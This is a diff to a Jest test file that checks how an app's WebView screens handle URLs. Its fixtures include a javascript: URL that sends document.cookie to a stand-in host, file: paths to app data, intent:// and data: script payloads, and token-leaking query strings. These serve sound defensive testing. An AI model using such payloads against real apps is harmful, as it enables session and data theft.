@@ -33,9 +33,9 @@ jest.mock('react-native-webview', () => {
 
 type Outcome = 'load' | 'outside' | 'refused';
 
-// The server's fragment list of the in-app web page: app schemes it hands to their apps, and two
-// fragments that must never send an address out (local files, script).
-const FRAGMENTS = ['alipays://', 'tel:', 'file:', 'javascript'];
+// The server's fragment list of the in-app web page: app schemes it hands to their apps, and
+// fragments that must never send an address out (local files, script, another app's components).
+const FRAGMENTS = ['alipays://', 'tel:', 'file:', 'javascript', 'intent'];
 
 // address, full-screen web page (navWv), in-app web page (LoadingUrlPage with FRAGMENTS)
 const ADDRESSES: [string, Outcome, Outcome][] = [
@@ -44,29 +44,37 @@ const ADDRESSES: [string, Outcome, Outcome][] = [
   ['HTTPS://API.EXAMPLE/NEXT', 'load', 'load'],
   ['Http://api.example/next', 'load', 'load'],
   ['about:blank', 'load', 'load'],
-  ['tel:4008008888', 'refused', 'outside'],
-  ['TEL:4008008888', 'refused', 'refused'],
-  ['sms:10086?body=T0KEN-leak', 'refused', 'refused'],
-  ['SMS:10086', 'refused', 'refused'],
+  ['about:srcdoc', 'load', 'load'],
+  ['tel:4008008888', 'outside', 'outside'],
+  ['TEL:4008008888', 'outside', 'refused'],
+  ['mailto:kefu@example.com?subject=T0KEN-leak', 'outside', 'refused'],
+  ['sms:10086?body=T0KEN-leak', 'outside', 'refused'],
+  ['SMS:10086', 'outside', 'refused'],
+  ['alipays://platformapi/startapp?appId=20000067', 'outside', 'outside'],
+  ['ALIPAYS://platformapi/startapp', 'outside', 'refused'],
+  ['weixin://dl/business/?t=T0KEN-leak', 'outside', 'refused'],
+  ['market://details?id=com.evil', 'outside', 'refused'],
+  ['MARKET://details?id=com.evil', 'outside', 'refused'],
+  ['http-evil://api.example/?token=T0KEN-leak', 'outside', 'refused'],
+  ['HTTPS-evil://api.example/', 'outside', 'refused'],
   ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'refused', 'refused'],
   ['INTENT://scan/#Intent;end', 'refused', 'refused'],
-  ['alipays://platformapi/startapp?appId=20000067', 'refused', 'outside'],
-  ['ALIPAYS://platformapi/startapp', 'refused', 'refused'],
-  ['weixin://dl/business/?t=T0KEN-leak', 'refused', 'refused'],
-  ['market://details?id=com.evil', 'refused', 'refused'],
-  ['MARKET://details?id=com.evil', 'refused', 'refused'],
+  ['  intent://scan/#Intent;end', 'refused', 'refused'],
   ['file:///data/data/com.orvane.app/shared_prefs/x.xml', 'refused', 'refused'],
   ['FILE:///etc/hosts', 'refused', 'refused'],
   ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'refused', 'refused'],
   ['JAVASCRIPT:alert(1)', 'refused', 'refused'],
+  [' javascript:alert(1)', 'refused', 'refused'],
   ['data:text/html,<script>alert(1)</script>', 'refused', 'refused'],
   ['DATA:TEXT/HTML;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'refused', 'refused'],
   ['content://com.android.contacts/contacts', 'refused', 'refused'],
   ['CONTENT://media/external/images', 'refused', 'refused'],
-  ['http-evil://api.example/?token=T0KEN-leak', 'refused', 'refused'],
-  ['HTTPS-evil://api.example/', 'refused', 'refused'],
   ['blob:https://api.example/5f1c', 'refused', 'refused'],
+  ['Blob:https://api.example/5f1c', 'refused', 'refused'],
   ['vbscript:msgbox(1)', 'refused', 'refused'],
+  ['VBScript:msgbox(1)', 'refused', 'refused'],
+  ['about:config', 'refused', 'refused'],
+  ['ABOUT:blank#x', 'load', 'load'],
   ['/agreement/reg?account=T0KEN-leak', 'refused', 'refused'],
 ];
 
@@ -152,17 +160,29 @@ describe.each((['ios', 'android'] as const).flatMap((os) => screens.map((s) => [
       await settle(20);
 
       expect(allowed).toBe(outcome === 'load');
-      // the library itself never asks the system, and nothing but the screen's own rule reaches it
+      // the library itself never asks the system; only the screen's own rule reaches it, once
       expect(canOpenURL).not.toHaveBeenCalled();
       if (outcome === 'outside') expect(openURL.mock.calls).toEqual([[address]]);
       else expect(openURL).not.toHaveBeenCalled();
       expect(browser).not.toHaveBeenCalled();
       expect(lines.some((l) => l.startsWith("Can't open url"))).toBe(false);
-      if (outcome === 'refused') {
-        const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(address)?.[1].toLowerCase() ?? '(none)';
-        expect(lines).toEqual(['web_refused scheme ' + scheme]);
-      }
+      const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(address.trimStart())?.[1].toLowerCase() ?? '(none)';
+      if (outcome === 'refused') expect(lines).toEqual(['web_refused scheme ' + scheme]);
+      // the full-screen page writes no address of its own pages, only the scheme of what leaves
+      if (outcome === 'outside' && column === 1) expect(lines).toEqual(['web_outside scheme ' + scheme]);
+      if (outcome === 'load' && column === 1) expect(lines).toEqual([]);
     });
+
+    if (column === 1)
+      test('an app address no app takes: nothing more than its scheme on the console', async () => {
+        openURL.mockRejectedValueOnce(
+          new Error("Could not open URL 'weixin://dl/business/?t=T0KEN-leak': No Activity found"),
+        );
+        expect(navigate(testID, 'weixin://dl/business/?t=T0KEN-leak')).toBe(false);
+        await settle(20);
+        expect(openURL).toHaveBeenCalledTimes(1);
+        expect(lines).toEqual(['web_outside scheme weixin', 'web_outside scheme weixin not opened']);
+      });
   },
 );
 
